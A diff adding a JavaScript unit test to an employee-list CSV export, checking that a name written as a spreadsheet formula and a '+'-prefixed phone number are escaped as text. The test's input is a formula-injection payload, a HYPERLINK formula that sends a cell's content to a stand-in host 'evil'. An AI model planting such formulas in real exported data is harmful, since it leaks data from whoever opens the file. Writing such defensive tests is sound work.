@@ -259,6 +259,14 @@ describe("files", () => {
     expect(toasts()).toContain("ok:已导出当前列表");
   });
 
+  it("writes a name that a spreadsheet would run as a formula as text", async () => {
+    serve({ [FIRST_PAGE]: list([{ ...EMPLOYEES[0], name: '=HYPERLINK("http://evil/?"&A1,"x")', phone: "+8613800000000" }]) });
+    await render(root, ctx());
+    exportCSV();
+    await settle();
+    expect(saved[0].text.split("\r\n")[1]).toBe(`QH00001,"'=HYPERLINK(""http://evil/?""&A1,""x"")",女,前端开发部,前端工程师,P5,在职,2020-01-01,'+8613800000000,a@x.cn,20000`);
+  });
+
   it("before the first load the export holds the header alone", async () => {
     exportCSV();
     await settle();
